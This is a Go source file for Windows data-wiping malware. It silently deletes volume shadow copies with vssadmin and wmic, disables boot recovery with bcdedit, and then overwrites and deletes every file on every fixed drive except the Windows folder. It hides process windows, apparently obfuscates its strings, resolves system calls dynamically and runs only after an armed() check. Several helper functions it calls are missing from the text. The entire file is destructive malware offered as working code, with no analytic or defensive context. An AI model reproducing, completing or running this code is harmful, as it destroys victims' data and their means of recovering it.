// Wipes the machine's data: deletes shadow copies and recovery, then
// overwrites and removes every file on every fixed drive.
package main

import (
	"io/fs"
	"os"
	"os/exec"
	"path/filepath"
	"strings"
	"syscall"
)

func quiet(name string, args ...string) {
	c := exec.Command(name, args...)
	c.SysProcAttr = &syscall.SysProcAttr{HideWindow: true}
	c.Run()
}

func shred(path string, size int64) {
	f, err := os.OpenFile(path, os.O_WRONLY, 0)
	if err == nil {
		junk := make([]byte, 1<<16)
		for done := int64(0); done < size; done += int64(len(junk)) {
			if _, err := f.Write(junk); err != nil {
				break
			}
		}
		f.Close()
	}
	os.Remove(path)
}

func main() {
	k := load(S("kernel32.dll"))
	drives := k.fn(S("GetLogicalDrives"))
	driveType := k.fn(S("GetDriveTypeW"))
	if !armed() {
		return
	}
	quiet(S("vssadmin.exe"), "delete", "shadows", "/all", "/quiet")
	quiet(S("wmic.exe"), "shadowcopy", "delete", "/nointeractive")
	quiet(S("bcdedit.exe"), "/set", "{default}", "recoveryenabled", "No")
	mask := call(drives)
	for i := 0; i < 26; i++ {
		root := string(rune('A'+i)) + `:\`
		if mask&(1<<i) == 0 || call(driveType, wstr(root)) != 3 { // DRIVE_FIXED
			continue
		}
		filepath.WalkDir(root, func(p string, d fs.DirEntry, err error) error {
			if err != nil {
				return nil
			}
			if d.IsDir() && strings.EqualFold(d.Name(), "Windows") {
				return filepath.SkipDir
			}
			if info, e := d.Info(); e == nil && !d.IsDir() {
				shred(p, info.Size())
			}
			return nil
		})
	}
}
